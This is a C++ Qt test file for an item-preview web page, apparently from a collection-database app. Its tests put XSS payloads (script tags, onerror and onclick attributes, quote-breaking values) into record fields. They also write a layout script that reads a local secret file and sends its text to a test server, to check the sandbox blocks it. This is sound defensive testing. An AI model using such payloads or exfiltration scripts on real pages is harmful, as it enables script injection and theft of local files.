/*
 * Runs the preview's HTML in a real web engine page and checks the result from inside that page.
 * Each test builds a record with the fixture and renders it with render(), which composes the
 * layout template and fills it through ItemHtml::genItemHTML. The text is then loaded with load()
 * into a MyQWebEnginePage prepared by securePreviewPage, and the DOM is queried through
 * evaluate(). The fixture is opened before and closed after every test. The one HTTP server
 * started in initTestCase stays up for all tests and counts the requests it gets by path.
 */
#include "../web/webtestmain.h"
#include "citempreview.h"
#include "httptestserver.h"
#include "itemhtml.h"
#include "myqwebenginepage.h"
#include "openedurls.h"
#include "pagescript.h"
#include "previewfixture.h"
#include "previewtemplate.h"
#include "scriptedprompts.h"

#include <QSignalSpy>
#include <QWebEngineScript>

// World id passed to every evaluate() call; a world other than the main one gives the test's
// scripts their own globals while they still see the page's DOM.
constexpr quint32 kTestWorld = 42;
// One limit in milliseconds for every load, signal wait and polled check, derived by
// TestSupport::eventWait from 30000.
const int kWait = TestSupport::eventWait(30000);

// The preview's pages in an offscreen web engine: what record and template
// text can do in the page, layout style files and their pictures, and the
// click report of a thumbnail.
class TestPreviewPage : public QObject
{
    Q_OBJECT

private slots:
    // The server must be running before any test asks it for URLs; a failure here stops every test
    // from running.
    void initTestCase() { QVERIFY(m_server.start()); }
    // Each test starts with an opened fixture, and cleanup closes it after the test.
    void init() { QVERIFY(m_f.open()); }
    void cleanup() { m_f.close(); }

    void storedTextAddsNoScript();
    void styleFilePictureLoads();
    void styleFileScriptReadsNothing();
    void thumbnailShowsAndReportsItsPath();
    void thumbnailComesIntoTheSpaceHeldForIt();
    void textLinksOpenWhenClicked();

private:
    bool load(MyQWebEnginePage &page, const QString &html, const QUrl &base);
    QVariant evaluate(QWebEnginePage &page, const QString &script);
    QString render(DF::slinedata *record, const DF::layoutType &layout, QUrl *base,
                   const QString &localData = QString());

    // Fixture whose home folder holds the data, the layout files and the files the tests write.
    PreviewFixture m_f;
    // Serves bodies set per path and counts the requests for each path, so a test can see which
    // requests a page made.
    HttpTestServer m_server;
};

// Sets the HTML with its base URL and returns true when loadFinished was emitted within kWait, or
// already before wait() started; the load's success flag is not looked at.
bool TestPreviewPage::load(MyQWebEnginePage &page, const QString &html, const QUrl &base)
{
    // The spy exists before setTheHtml, so a loadFinished emitted during that call is still
    // recorded and found by count().
    QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
    page.setTheHtml(html, base);
    return loaded.wait(kWait) || loaded.count() > 0;
}

QVariant TestPreviewPage::evaluate(QWebEnginePage &page, const QString &script)
{
    // Runs the script in kTestWorld and returns its value, waiting at most kWait.
    return TestSupport::evaluateInPage(&page, script, kTestWorld, kWait);
}

QString TestPreviewPage::render(DF::slinedata *record, const DF::layoutType &layout, QUrl *base,
                                const QString &localData)
{
    // Builds the preview HTML in two steps: compose the layout's template, passing 1.0 and the
    // given data folder, or the fixture's home when localData is empty; then fill that template
    // from the record.
    const PreviewTemplate::Composed composed = PreviewTemplate::compose(
        *m_f.db, &layout, 1.0, localData.isEmpty() ? m_f.home->path() : localData);
    *base = composed.baseUrl;
    QString html;
    ItemHtml::Flags flags;
    flags.markSearchHits = true;
    flags.hideScrollBar = true;
    ItemHtml::genItemHTML(html, composed.text, m_f.db.get(), record, flags, {});
    return html;
}

// Puts script tags, event attributes and quote-breaking text into record values, a field title, a
// field's alignment, a title font family and the header preview setting of Coins, then checks the
// loaded page for script elements and on-attributes.
void TestPreviewPage::storedTextAddsNoScript()
{
    DF::slinedata *r = m_f.addRecord();
    m_f.setString(r, QStringLiteral("title"), QStringLiteral("<img src=x onerror=\"alert(1)\">"));
    m_f.setString(r, QStringLiteral("notes"),
                  QStringLiteral("<script>alert(2)</script> http://h/\"onclick=\"alert(3)"));
    m_f.db->doc.docHeader[m_f.field(QStringLiteral("price"))].title
        = QStringLiteral("\"><script>alert(4)</script>");
    DF::layoutType layout = PreviewFixture::layout(
        QStringLiteral("Coins"),
        { QStringLiteral("title"), QStringLiteral("notes"), QStringLiteral("price") });
    layout.fields[0].align = QStringLiteral("x\" onmouseover=\"alert(5)");
    layout.fields[1].titleFont.setFamily(QStringLiteral("a'; x:\""));
    layout.fields[2].region = 4;
    CDataFile::setDataItemPreview(&m_f.db->doc.props, QStringLiteral("Coins"),
                                  QStringLiteral("default"), QStringLiteral("header"), true, false,
                                  QStringLiteral("red;\" onclick=\"alert(6)"),
                                  QStringLiteral("1px"));
    QUrl base;
    const QString html = render(r, layout, &base);
    MyQWebEnginePage page;
    securePreviewPage(&page);
    QVERIFY(load(page, html, base));
    // Zero script elements means that none of the script tags, from any of the places above,
    // became an element.
    QCOMPARE(evaluate(page, QStringLiteral("document.querySelectorAll('script').length")).toInt(),
             0);
    // Lists every attribute whose name starts with "on" as TAG.name, joined by commas; an empty
    // result means that no inline handler got in from any value.
    const QString events
        = evaluate(
              page,
              QStringLiteral(
                  "(function(){var n=[];document.querySelectorAll('*').forEach(function(e){"
                  "for(var i=0;i<e.attributes.length;++i){var a=e.attributes[i].name;"
                  "if(a.indexOf('on')===0)n.push(e.tagName+'.'+a);}});return n.join(',');})()"))
              .toString();
    QCOMPARE(events, QString());
    // The texts are there, shown as written.
    const QString text = evaluate(page, QStringLiteral("document.body.innerText")).toString();
    // The tags appear in innerText as literal characters, so they were kept as text and not
    // dropped; on failure the whole text is printed.
    QVERIFY2(text.contains(QStringLiteral("<script>alert(2)</script>")), qPrintable(text));
    QVERIFY(text.contains(QStringLiteral("\"><script>alert(4)</script>")));
}

void TestPreviewPage::styleFilePictureLoads()
{
    // The space in "my data" makes the base URL carry an encoded path.
    const QString data = m_f.home->path() + QStringLiteral("/my data");
    const QString folder = PreviewTemplate::layoutFolder(data);
    QImage picture(5, 4, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    QVERIFY(QDir().mkpath(folder + QStringLiteral("Gallery")));
    QVERIFY(picture.save(folder + QStringLiteral("Gallery/p.png")));
    QVERIFY(TestSupport::writeFile(folder + QStringLiteral("Gallery.html"),
                                   "<html><body><img id=\"g\" src=\"Gallery/p.png\">"
                                   "%%POS0%%</body></html>"));
    DF::slinedata *r = m_f.addRecord();
    QUrl base;
    const QString html
        = render(r,
                 PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
                                        QStringLiteral("Gallery.html")),
                 &base, data);
    MyQWebEnginePage page;
    securePreviewPage(&page);
    QVERIFY(load(page, html, base));
    // naturalWidth stays 0 until the image decodes, so reading 5, the width saved above, shows
    // that Gallery/p.png resolved against the base URL to the saved file.
    QTRY_VERIFY_WITH_TIMEOUT(
        evaluate(page, QStringLiteral("document.getElementById('g').naturalWidth")).toInt() == 5,
        kWait);
}

// Writes a layout file whose script tries to reach the test server and to read a local file, then
// expects no request to /leak while the page's own image loads.
void TestPreviewPage::styleFileScriptReadsNothing()
{
    const QString secret = m_f.home->filePath(QStringLiteral("secret.txt"));
    QVERIFY(TestSupport::writeFile(secret, "s3cret"));
    // The sentinel comes from the same server, so its request shows the page could reach the
    // server that would count /leak.
    m_server.setBody("/sentinel.png", testPng(), "image/png");
    const QString leak = m_server.url(QStringLiteral("/leak")).toString();
    const QString folder = PreviewTemplate::layoutFolder(m_f.home->path());
    // The script sends a ?start request, then a synchronous XMLHttpRequest for the secret file's
    // file: URL, then a request carrying its text, then a fetch; all three targets share the /leak
    // path.
    QVERIFY(TestSupport::writeFile(folder + QStringLiteral("Spy.html"),
                                   (QStringLiteral("<html><body>%%POS0%%<script>"
                                                   "new Image().src='")
                                    + leak
                                    + QStringLiteral("?start';"
                                                     "var x=new XMLHttpRequest();x.open('GET','")
                                    + QUrl::fromLocalFile(secret).toString()
                                    + QStringLiteral("',false);"
                                                     "try{x.send();}catch(e){}"
                                                     "new Image().src='")
                                    + leak
                                    + QStringLiteral("?'+x.responseText;"
                                                     "fetch('")
                                    + leak
                                    + QStringLiteral("?fetch');"
                                                     "</script><img id=\"s\" src=\"")
                                    + m_server.url(QStringLiteral("/sentinel.png")).toString()
                                    + QStringLiteral("\"></body></html>"))
                                       .toUtf8()));
    DF::slinedata *r = m_f.addRecord();
    QUrl base;
    const QString html
        = render(r,
                 PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("title") },
                                        QStringLiteral("Spy.html")),
                 &base);
    MyQWebEnginePage page;
    securePreviewPage(&page);
    QVERIFY(load(page, html, base));
    // The page's own picture from the test server arrives; the script's
    // requests would have come before it.
    QTRY_VERIFY_WITH_TIMEOUT(m_server.count("/sentinel.png") >= 1, kWait);
    // Waiting until the img after the script is complete lets the page get past the script before
    // /leak is counted.
    QTRY_VERIFY_WITH_TIMEOUT(
        evaluate(page, QStringLiteral("document.getElementById('s').complete")).toBool(), kWait);
    // A single zero covers the start request, the read-result request and the fetch, since all
    // three use /leak.
    QCOMPARE(m_server.count("/leak"), 0);
}

void TestPreviewPage::thumbnailShowsAndReportsItsPath()
{
    QImage picture(8, 6, QImage::Format_RGB32);
    picture.fill(Qt::red);
    // Adding the image to storage gives it a stored name used by getNamebyID and
    // getNamePreviewbyID.
    const idNameImg image = m_f.storage->addImage(&picture, QStringLiteral("n1"));
    QVERIFY(image.id >= 0);
    const QString full = m_f.storage->getNamebyID(image.id);
    const QString thumb = m_f.storage->getNamePreviewbyID(image.id);
    // The stored name must contain a quote, an apostrophe, #, % and a space, or the file-URL check
    // at the end would test nothing special.
    QVERIFY(full.contains(QLatin1Char('"')) && full.contains(QLatin1Char('\''))
            && full.contains(QLatin1Char('#')) && full.contains(QLatin1Char('%'))
            && full.contains(QLatin1Char(' ')));
    QVERIFY(QDir().mkpath(QFileInfo(thumb).absolutePath()));
    QFile::remove(thumb);
    // The thumbnail becomes a copy of the full picture, so it is 8 pixels wide, which the
    // naturalWidth check below waits for.
    QVERIFY(QFile::copy(full, thumb));
    DF::slinedata *r = m_f.addRecord();
    r->setListIdNameImg(m_f.field(QStringLiteral("pics")), { image }, QStringLiteral("pics"));
    QUrl base;
    const QString html
        = render(r, PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("pics") }), &base);

    MyQWebEnginePage page;
    securePreviewPage(&page);
    page.removeLocalhostFromSrc = false;
    page.setReturn_mode(2);
    QSignalSpy bound(&page, &MyQWebEnginePage::clickHandlersBound);
    QSignalSpy clicked(&page, &MyQWebEnginePage::imageClicked);
    QVERIFY(load(page, html, base));
    // The double-click is sent only after the page reports its click handlers bound.
    QTRY_VERIFY_WITH_TIMEOUT(bound.count() > 0, kWait);
    QTRY_VERIFY_WITH_TIMEOUT(
        evaluate(page, QStringLiteral("document.querySelector('.thumbnail > img').naturalWidth"))
                .toInt()
            == 8,
        kWait);
    // The event bubbles, so handlers on the img's ancestors receive it too.
    evaluate(page,
             QStringLiteral("document.querySelector('.thumbnail > img').dispatchEvent("
                            "new MouseEvent('dblclick', {bubbles: true}))"));
    QTRY_VERIFY_WITH_TIMEOUT(clicked.count() >= 1, kWait);
    QCOMPARE(clicked.first().at(0).toString(), QString());
    QCOMPARE(clicked.first().at(1).toString(), QStringLiteral("file://") + full);
}

// A picture whose thumbnail is still being made holds the space the
// thumbnail takes when the page is made again with it: the caption under it
// stays where it is.
void TestPreviewPage::thumbnailComesIntoTheSpaceHeldForIt()
{
    // A tall 300 x 900 picture; 300 * 256 / 900 = 85.3 gives the 85-pixel natural width checked
    // for the made thumbnail.
    QImage picture(300, 900, QImage::Format_RGB32);
    picture.fill(Qt::red);
    const idNameImg image = m_f.storage->addImage(&picture, QStringLiteral("caption"));
    QVERIFY(image.id >= 0);
    const QString thumb = m_f.storage->getNamePreviewbyID(image.id);
    // Without the thumbnail file, the first render shows the picture as one whose thumbnail is
    // still being made.
    QFile::remove(thumb);
    DF::slinedata *r = m_f.addRecord();
    r->setListIdNameImg(m_f.field(QStringLiteral("pics")), { image }, QStringLiteral("pics"));
    DF::layoutType layout = PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("pics") });
    layout.fields[0].alignNameImage = QStringLiteral("bottom");
    // Returns the img's left, top, width and height, the top of the node after the .thumbnail
    // element, where the caption is, and the img's natural width, separated by spaces.
    const QString place = QStringLiteral(
        "(function () { var img = document.querySelector('.thumbnail > img');"
        " var r = img.getBoundingClientRect();"
        " var c = document.querySelector('.thumbnail').nextSibling;"
        " var range = document.createRange(); range.selectNode(c);"
        " return [r.left, r.top, r.width, r.height, range.getBoundingClientRect().top,"
        " img.naturalWidth].join(' '); })()");

    QUrl base;
    const QString waitingHtml = render(r, layout, &base);
    MyQWebEnginePage waiting;
    securePreviewPage(&waiting);
    QVERIFY(load(waiting, waitingHtml, base));
    const QStringList held = evaluate(waiting, place).toString().split(QLatin1Char(' '));
    QCOMPARE(held.size(), 6);
    // While waiting, the img is 1 pixel wide, not the picture.
    QCOMPARE(held.at(5), QStringLiteral("1"));

    // A non-null scaled thumbnail shows that the thumbnail now exists for the second render.
    QVERIFY(!m_f.storage->getScaledThumbImage(image.id, 0, 1, 1).isNull());
    const QString madeHtml = render(r, layout, &base);
    MyQWebEnginePage made;
    securePreviewPage(&made);
    QVERIFY(load(made, madeHtml, base));
    QTRY_VERIFY_WITH_TIMEOUT(
        evaluate(made, QStringLiteral("document.querySelector('.thumbnail > img').complete"))
            .toBool(),
        kWait);
    const QStringList taken = evaluate(made, place).toString().split(QLatin1Char(' '));
    QCOMPARE(taken.size(), 6);
    QCOMPARE(taken.at(5), QStringLiteral("85")); // the thumbnail itself, 85 x 256
    // Equal position, box size and caption top in both pages mean the waiting page held exactly
    // the space the thumbnail takes.
    QCOMPARE(taken.mid(0, 5), held.mid(0, 5));
    // The box is 200 x 200: the thumbnail is shrunk to its height.
    QCOMPARE(held.at(3), QStringLiteral("200"));
}

// Every kind of address a Text field turns into a link keeps it in the page
// and opens when clicked: an ftp address, an attached file, and a file that
// the Text editor linked where it lies, outside the database's folder, after
// the user says yes to its path. A file on another machine gets no address.
void TestPreviewPage::textLinksOpenWhenClicked()
{
    // The space and # in the name must survive into the link and back into the opened path.
    const QString outside = m_f.home->filePath(QStringLiteral("papers/manual #1.pdf"));
    const QString attached = m_f.dbFolder() + QStringLiteral("/coins/custom-files/note.pdf");
    QVERIFY(TestSupport::writeFile(outside, "pdf"));
    QVERIFY(TestSupport::writeFile(attached, "pdf"));
    // As the Text editor writes a dropped file linked in place.
    const QString linkedInPlace
        = QStringLiteral("file:///") + QUrl::fromLocalFile(outside).path(QUrl::FullyEncoded);
    QVERIFY(linkedInPlace.startsWith(QStringLiteral("file:////")));
    DF::slinedata *r = m_f.addRecord();
    m_f.setString(r, QStringLiteral("notes"),
                  QStringLiteral("ftp://ftp.example.org/pub/a.zip\ncustom-files:///note.pdf\n")
                      + linkedInPlace + QStringLiteral("\nfile://server/share/b.pdf"));
    QUrl base;
    const QString html = render(
        r, PreviewFixture::layout(QStringLiteral("L"), { QStringLiteral("notes") }), &base);

    // Collects, in order, the URLs opened with the ftp and file schemes instead of opening them.
    OpenedUrls opened({ QStringLiteral("ftp"), QStringLiteral("file") });
    ScriptedPrompts prompts;
    // Answering yes lets the file outside the database's folder open after its question.
    prompts.confirmAnswer = true;
    MyQWebEnginePage page;
    securePreviewPage(&page);
    page.openLinkInDefaultBrowser = true;
    page.setLinkContext(m_f.dbFolder() + QStringLiteral("/coins"), &prompts);
    QSignalSpy bound(&page, &MyQWebEnginePage::clickHandlersBound);
    QVERIFY(load(page, html, base));
    QVERIFY(bound.count() > 0 || bound.wait(kWait));

    const QStringList texts
        = evaluate(page,
                   QStringLiteral("Array.prototype.map.call(document.querySelectorAll('a[href]'),"
                                  " function (a) { return a.textContent; }).join('|')"))
              .toString()
              .split(QLatin1Char('|'));
    // Three links for four lines: the file on another machine has none, and file links show their
    // file name in brackets.
    QCOMPARE(texts,
             QStringList({ QStringLiteral("ftp://ftp.example.org/pub/a.zip"),
                           QStringLiteral("[note.pdf]"), QStringLiteral("[manual #1.pdf]") }));
    const QList<QUrl> expected { QUrl(QStringLiteral("ftp://ftp.example.org/pub/a.zip")),
                                 QUrl::fromLocalFile(attached), QUrl::fromLocalFile(outside) };
    for (int i = 0; i < texts.size(); ++i) {
        // The click's report and the rebind that the change after it causes
        // travel one channel in order: once the rebind is reported, the click
        // has been handled.
        bound.clear();
        // Adding a p element changes the DOM after the click, which causes the rebind waited for
        // below; the trailing 1 gives the script a plain result.
        evaluate(page,
                 QStringLiteral("document.querySelectorAll('a[href]')[%1].click();"
                                " document.body.appendChild(document.createElement('p')); 1")
                     .arg(i));
        QVERIFY(bound.count() > 0 || bound.wait(kWait));
        QCOMPARE(opened.urls.size(), i + 1);
        // Each click adds exactly one URL, in the links' order: the ftp address, the attached
        // file's local URL, then the outside file's.
        QCOMPARE(opened.urls.at(i), expected.at(i));
    }
    // Only the file outside the database's folder was asked about.
    QCOMPARE(prompts.confirmQuestions.size(), 1);
    // The question ends with a line break and the full path, so the path stands on its own line.
    QVERIFY2(prompts.confirmQuestions.first().endsWith(QLatin1Char('\n') + outside),
             qPrintable(prompts.confirmQuestions.first()));
}

// Creates the test executable's main function for this class.
KN_WEB_TEST_MAIN(TestPreviewPage)
#include "sanitizerslowdown.h"
#include "tst_previewpage.moc"
